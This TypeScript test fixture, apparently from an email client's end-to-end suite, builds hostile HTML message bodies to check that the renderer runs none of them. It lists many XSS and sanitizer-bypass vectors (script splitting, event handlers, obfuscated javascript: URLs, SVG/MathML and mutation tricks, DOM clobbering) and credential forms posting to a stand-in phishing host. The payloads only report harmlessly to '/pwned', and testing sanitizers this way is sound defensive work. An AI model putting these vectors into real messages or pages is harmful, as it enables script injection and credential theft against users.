// Hostile message bodies: the tricks mail uses to run script or navigate somewhere when a
// client shows it. The demo account keeps them in a folder of their own, and the end-to-end
// tests show each one and check that nothing of it ran. Every payload that runs reports
// itself the same way: a message to the top window and a request for "/pwned?<name>" on the
// server, so a test sees a breach whichever of the two the page's policy lets through.

export interface HostileMessage {
  name: string;
  subject: string;
  html: string;
}

const js = (name: string) =>
  `top.postMessage('pwned:${name}','*');(new Image()).src='/pwned?${name}';` +
  `try{top.document.title='pwned'}catch(e){}`;

// Script text for attributes: no double quotes, so it fits inside one.
const attr = (name: string) => js(name).replace(/"/g, "'");

const entities = (text: string) => [...text].map((c) => `&#${c.charCodeAt(0)};`).join('');

export function hostileMessages(): HostileMessage[] {
  return [
    {
      name: 'script',
      subject: 'Your invoice (script element)',
      html: `<p>Invoice attached.</p><script>${js('script')}</script><SCRIPT SRC="/pwned?script-src"></SCRIPT><scr<script>ipt>${js('script-split')}</scr</script>ipt>`,
    },
    {
      name: 'handlers',
      subject: 'Photos from the party (event handlers)',
      html:
        `<img src="x" onerror="${attr('img-onerror')}">` +
        `<IMG SRC=x OnErRoR=${attr('img-case').replace(/ /g, '')}>` +
        `<img src=x onerror\n=\n"${attr('img-spaced')}">` +
        `<body onload="${attr('body-onload')}"><div onmouseover="${attr('div-mouseover')}" style="height:40px">hover</div>` +
        `<a href="https://example.com/" onclick="${attr('a-onclick')}">click</a>` +
        `<svg onload="${attr('svg-onload')}"></svg><details open ontoggle="${attr('details-toggle')}">x</details>` +
        `<input autofocus onfocus="${attr('autofocus')}">`,
    },
    {
      name: 'urls',
      subject: 'Reset your password (javascript: and data: links)',
      html:
        `<a href="javascript:${attr('js-url')}">reset</a>` +
        `<a href="JaVaScRiPt:${attr('js-case')}">reset 2</a>` +
        `<a href="${entities('javascript:')}${attr('js-entities')}">reset 3</a>` +
        `<a href="jav&#x09;ascript:${attr('js-tab')}">reset 4</a>` +
        `<a href="&#x6A;avascript&colon;${attr('js-colon')}">reset 5</a>` +
        `<a href=" &#14;  javascript:${attr('js-leading')}">reset 6</a>` +
        `<a href="data:text/html;base64,PHNjcmlwdD50b3AucG9zdE1lc3NhZ2UoJ3B3bmVkOmRhdGEnLCcqJyk8L3NjcmlwdD4=">data link</a>` +
        `<a href="vbscript:msgbox(1)">vb</a>` +
        `<img src="javascript:${attr('img-js')}">` +
        `<table background="javascript:${attr('table-bg')}"><tr><td>cell</td></tr></table>`,
    },
    {
      name: 'namespaces',
      subject: 'Chart of the quarter (SVG and MathML)',
      html:
        `<svg><script>${js('svg-script')}</script><a xlink:href="javascript:${attr('svg-xlink')}"><text x="10" y="20">x</text></a>` +
        `<foreignObject><iframe srcdoc="<script>${attr('svg-fo')}</script>"></iframe></foreignObject>` +
        `<animate attributeName="href" values="javascript:${attr('svg-animate')}"/></svg>` +
        `<math><mtext><table><mglyph><style><img src=x onerror="${attr('math-mglyph')}"></style></mglyph></table></mtext></math>` +
        `<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=${attr('math-form').replace(/ /g, '')} src>">`,
    },
    {
      name: 'forms',
      subject: 'Confirm your account (forms)',
      html:
        `<form action="https://phish.example.com/steal" method="post"><input name="password" type="password">` +
        `<button formaction="javascript:${attr('formaction')}">Log in</button><input type="submit" value="Go"></form>` +
        `<isindex action="javascript:${attr('isindex')}">`,
    },
    {
      name: 'refresh',
      subject: 'Redirecting… (meta refresh and base)',
      html:
        `<meta http-equiv="refresh" content="0;url=javascript:${attr('meta-refresh')}">` +
        `<meta http-equiv="refresh" content="1;url=https://phish.example.com/">` +
        `<base href="javascript:${attr('base')}//"><base href="https://phish.example.com/">` +
        `<a href="relative/link">relative</a>`,
    },
    {
      name: 'embeds',
      subject: 'Document preview (object and embed)',
      html:
        `<object data="data:text/html,<script>${attr('object')}</script>"></object>` +
        `<embed src="data:text/html,<script>${attr('embed')}</script>">` +
        `<applet code="Evil.class"></applet><iframe src="https://phish.example.com/"></iframe>` +
        `<frameset><frame src="javascript:${attr('frame')}"></frameset>`,
    },
    {
      name: 'styles',
      subject: 'Special offer (style expressions)',
      html:
        `<div style="width: expression(${attr('expression')}); color: red">expression</div>` +
        `<div style="background: url(javascript:${attr('style-url')})">bg</div>` +
        `<div style="behavior: url(evil.htc); -moz-binding: url(evil.xml#x); position: fixed; top: 0; left: 0; width: 100%; height: 100%; z-index: 9999">overlay</div>` +
        `<style>@import url("javascript:${attr('style-import')}"); body { background: url("javascript:${attr('style-body')}") }</style>`,
    },
    {
      name: 'frames',
      subject: 'Embedded content (srcdoc frames)',
      html:
        `<iframe srcdoc="&lt;script&gt;${attr('srcdoc')}&lt;/script&gt;"></iframe>` +
        `<iframe src="javascript:${attr('iframe-js')}"></iframe>` +
        `<iframe srcdoc="<img src=x onerror=${attr('srcdoc-img').replace(/ /g, '')}>"></iframe>`,
    },
    {
      name: 'mutation',
      subject: 'Re: your question (parser confusion)',
      html:
        `<noscript><p title="</noscript><img src=x onerror=${attr('noscript').replace(/ /g, '')}>"></noscript>` +
        `<!--<img src="--><img src=x onerror=${attr('comment').replace(/ /g, '')}//">` +
        `<textarea><img src=x onerror=${attr('textarea').replace(/ /g, '')}></textarea>` +
        `<template><script>${js('template')}</script></template>` +
        `<xmp><img src=x onerror=${attr('xmp').replace(/ /g, '')}></xmp>`,
    },
    {
      name: 'shadowing',
      subject: 'Settings (named properties)',
      html:
        `<form name="getElementById"></form><img name="cookie" src="x"><a id="location" href="https://example.com/">l</a>` +
        `<img id="defaultView"><div id="__SORVI_INTERNALS__">bridge?</div>`,
    },
  ];
}
